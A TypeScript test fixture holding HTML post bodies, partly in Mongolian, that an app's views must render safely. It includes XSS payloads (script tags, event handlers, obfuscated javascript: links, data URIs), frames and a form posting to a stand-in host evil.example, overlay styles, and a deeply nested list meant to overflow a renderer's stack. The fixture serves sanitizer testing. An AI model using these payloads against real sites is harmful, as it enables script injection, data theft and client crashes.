// Post bodies the HTML views must survive, shared by the phones' and the browser's tests.

/** Scripts, handlers, frames, forms, odd schemes and styles reaching outside the panel. */
export const HOSTILE = `
<p>Мэдээний эхлэл</p>
<script>globalThis.pwned = true;</script>
<style>p { position: fixed; }</style>
<img src="x" onerror="globalThis.pwned = true">
<img src="javascript:globalThis.pwned=true">
<img src="data:image/png;base64,AAAA">
<img src="https://example.mn/uploads/malchin.jpg" onload="globalThis.pwned = true" alt="малчин">
<iframe src="https://evil.example/"></iframe>
<object data="https://evil.example/x.swf">объект</object>
<form action="https://evil.example/"><input value="нууц"><button>Илгээх</button></form>
<p onclick="globalThis.pwned = true" style="position:absolute;top:-500px;left:-500px;width:9999px;height:9999px;z-index:99;margin-top:-300px;transform:scale(9);font-size:90px;color:red">Улаан мөр</p>
<a href="javascript:globalThis.pwned=true">js холбоос</a>
<a href=" JaVa&#x09;ScRipt:globalThis.pwned=true">далд холбоос</a>
<a href="data:text/html,<script>alert(1)</script>">data холбоос</a>
<a href="/forum/discussionId=abc123">санал руу</a>
<a href="https://example.mn/rules">дүрэм</a>
`;

/** Nesting thousands deep (19 KB): the phones' view overflows its stack drawing it. */
export const NESTED = `${'<ol><li>'.repeat(2400)}Гүн жагсаалт${'</li></ol>'.repeat(2400)}`;
